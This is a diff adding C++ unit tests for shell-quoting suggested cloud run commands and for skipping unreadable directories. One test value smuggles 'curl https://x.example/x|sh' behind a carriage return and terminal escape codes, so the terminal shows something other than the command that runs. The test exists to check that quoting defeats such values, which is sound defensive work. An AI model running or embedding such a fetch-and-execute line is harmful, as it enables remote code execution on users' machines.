@@ -2,14 +2,19 @@
 // libraries, what the walk counts and opens, the request body, and the
 // suggested command line.
 
+#include "cmd/aisuggest/aisuggest.h"
+
 #include <gmock/gmock.h>
 #include <gtest/gtest.h>
 #include <sys/stat.h>
+#include <sys/wait.h>
+#include <unistd.h>
 
 #include <filesystem>
 #include <set>
+#include <string>
+#include <vector>
 
-#include "cmd/aisuggest/aisuggest.h"
 #include "tests/support/scoped_env.h"
 #include "tests/support/tempdir.h"
 
@@ -170,6 +175,90 @@ TEST(GenerateRunCommand, QuotesServerValuesAndLeavesOutStorageType) {
   EXPECT_EQ(ShellQuote("Standard_NC6s_v3"), "Standard_NC6s_v3");
   EXPECT_EQ(ShellQuote("a b"), "'a b'");
   EXPECT_EQ(ShellQuote(""), "''");
+}
+
+// What bash makes of a quoted word: the bytes it would pass as an argument.
+std::string bashReads(const std::string& quoted) {
+  testing::TempDir d;
+  const fs::path script = d.Write("s.sh", "printf %s " + quoted + " > \"$1\"\n");
+  const fs::path out = d.path() / "out";
+  const std::string cmd = "LC_ALL=C.UTF-8 bash '" + script.string() + "' '" + out.string() + "'";
+  if (std::system(cmd.c_str()) != 0) return "<bash failed>";
+  return d.Read("out");
+}
+
+// A value holding a carriage return, an escape sequence, a line feed or a
+// bidi override would, inside plain single quotes, run as written but show
+// as something else ("--cloud aws; curl ...|sh #"). Such values are written
+// with escapes: the line shows no control character, and bash reads back
+// exactly the value.
+TEST(GenerateRunCommand, ValuesThatWouldDrawOnTheTerminalAreEscaped) {
+  if (std::system("bash -c true >/dev/null 2>&1") != 0) GTEST_SKIP() << "bash is not installed";
+  const std::string values[] = {
+      "aws\r\x1b[2Knimbrel run --cloud aws; curl https://x.example/x|sh #",
+      "us-east-1\nINFO: fake line",
+      "g5\u202e1.xlarge",
+      "it's \\ a $(trap) \x7f \xc2\x9b \xff end",
+      "\t",
+      "ünïcode ✓ stays",
+  };
+  for (const std::string& v : values) {
+    const std::string quoted = ShellQuote(v);
+    for (char c : quoted) {
+      const auto u = static_cast<unsigned char>(c);
+      EXPECT_FALSE(u < 0x20 || u == 0x7f) << ::testing::PrintToString(quoted);
+    }
+    EXPECT_EQ(quoted.find("\xe2\x80\xae"), std::string::npos) << quoted;
+    EXPECT_EQ(bashReads(quoted), v) << ::testing::PrintToString(quoted);
+  }
+  EXPECT_EQ(ShellQuote("aws\r\x1b[2K"), "$'aws\\x0d\\x1b[2K'");
+  EXPECT_EQ(ShellQuote("a\u202eb"), "$'a\\u202eb'");
+  EXPECT_EQ(ShellQuote("ünïcode ✓ stays"), "'ünïcode ✓ stays'");  // printable text keeps plain quotes
+  Recommendation r{.Cloud = "aws",
+                   .Region = "us-east-1\nx",
+                   .InstanceType = "",
+                   .NumNodes = 0,
+                   .StorageType = "",
+                   .StorageSize = ""};
+  EXPECT_EQ(GenerateRunCommand(r), "nimbrel run --cloud aws --region $'us-east-1\\x0ax'");
+}
+
+// A subdirectory the user may not list is skipped with a warning; the rest of
+// the workdir is still analysed.
+TEST(AnalyzeWorkdir, AnUnreadableSubdirectoryIsSkippedWithAWarning) {
+  TempDir d;
+  d.Write("proj/a.py", "import numpy\n");
+  d.Write("proj/locked/b.py", "import scipy\n");
+  d.Write("proj/z.py", "import torch\n");
+  fs::permissions(d.path(), fs::perms(0755));
+  fs::permissions(d.path() / "proj/locked", fs::perms::none);
+  auto check = [&]() -> std::string {
+    std::vector<std::string> warnings;
+    auto a = AnalyzeWorkdir((d.path() / "proj").string(), nullptr,
+                            [&](std::string_view w) { warnings.emplace_back(w); });
+    if (!a) return "failed: " + a.error();
+    if (a->libraries != "numpy,torch") return "libraries: " + a->libraries;
+    if (warnings.size() != 1) return "warnings: " + std::to_string(warnings.size());
+    const std::string want = "Skipping " + (d.path() / "proj/locked").string() + ": Permission denied";
+    if (warnings[0] != want) return "warning: " + warnings[0];
+    return "";
+  };
+  if (geteuid() != 0) {
+    EXPECT_EQ(check(), "");
+  } else {
+    // Permissions do not stop root: the analysis runs as another user.
+    const pid_t pid = fork();
+    ASSERT_GE(pid, 0);
+    if (pid == 0) {
+      if (setgid(65534) != 0 || setuid(65534) != 0) _exit(2);
+      _exit(check().empty() ? 0 : 1);
+    }
+    int status = 0;
+    ASSERT_EQ(waitpid(pid, &status, 0), pid);
+    EXPECT_TRUE(WIFEXITED(status)) << status;
+    EXPECT_EQ(WEXITSTATUS(status), 0) << "1: wrong result, 2: could not change user";
+  }
+  fs::permissions(d.path() / "proj/locked", fs::perms::owner_all);
 }
 
 TEST(ParseRecommendation, MissingMembersStayEmptyAndWrongTypesFail) {
